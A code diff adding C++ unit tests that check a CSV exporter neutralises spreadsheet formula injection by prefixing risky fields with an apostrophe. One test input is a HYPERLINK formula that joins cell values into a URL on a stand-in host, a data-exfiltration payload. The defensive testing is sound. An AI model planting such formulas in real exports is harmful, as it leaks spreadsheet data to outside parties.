@@ -145,6 +145,45 @@ TEST_F(TOrviBizObjectSetRenderTest, csv_fields_are_quoted_only_when_they_must_be
     }
 }
 
+TEST_F(TOrviBizObjectSetRenderTest, csv_texts_that_a_spreadsheet_would_run_as_formulas_get_a_leading_apostrophe)
+{
+    const std::pair<QString, QString> texts[] = {
+        {"=1+1", "'=1+1"},
+        {"+SUM(1)", "'+SUM(1)"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(1)", "'@SUM(1)"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        {R"x(=HYPERLINK("https://x/?d="&B2&C2,"详情"))x", R"x("'=HYPERLINK(""https://x/?d=""&B2&C2,""详情"")")x"},
+        {"a=1", "a=1"},
+        {"'=1", "'=1"},
+    };
+    for (const auto &[text, field] : texts) {
+        SCOPED_TRACE(text.toStdString());
+        EXPECT_EQ(TOrviMultiBizObjectSetRender::CsvField(text), field);
+    }
+    EXPECT_EQ(TOrviMultiBizObjectSetRender::CsvField(QStringLiteral("-5"), TOrviCsvValue::Number), "-5");
+    EXPECT_EQ(TOrviMultiBizObjectSetRender::CsvField(QStringLiteral("-1,5"), TOrviCsvValue::Number), "\"-1,5\"");
+}
+
+TEST_F(TOrviBizObjectSetRenderTest, the_csv_writes_typed_formula_texts_as_texts_and_numbers_as_numbers)
+{
+    Init();
+    TOrviVertExBizTable &vert = VertSet();
+    const QString typed[] = {"=1+1", "+SUM(1)", "-2+3", "@SUM(1)"};
+    for (int row = 0; row < 4; ++row)
+        CellOf(vert, row, u"商品").SetAsString(typed[row]);
+    CellOf(vert, 0, u"数量").SetAsFloat(-5);
+
+    const QStringList lines = plat::FromAnsi(Csv(vert)).split(QStringLiteral("\r\n"));
+
+    ASSERT_GE(lines.size(), 4);
+    EXPECT_TRUE(lines[0].startsWith(QStringLiteral("'=1+1,-5,"))) << lines[0].toStdString();
+    EXPECT_TRUE(lines[1].startsWith(QStringLiteral("'+SUM(1),"))) << lines[1].toStdString();
+    EXPECT_TRUE(lines[2].startsWith(QStringLiteral("'-2+3,"))) << lines[2].toStdString();
+    EXPECT_TRUE(lines[3].startsWith(QStringLiteral("'@SUM(1),"))) << lines[3].toStdString();
+}
+
 TEST_F(TOrviBizObjectSetRenderTest, a_table_sharing_its_grid_exports_its_range_with_title_rows_and_gets_xls_appended)
 {
     Init();
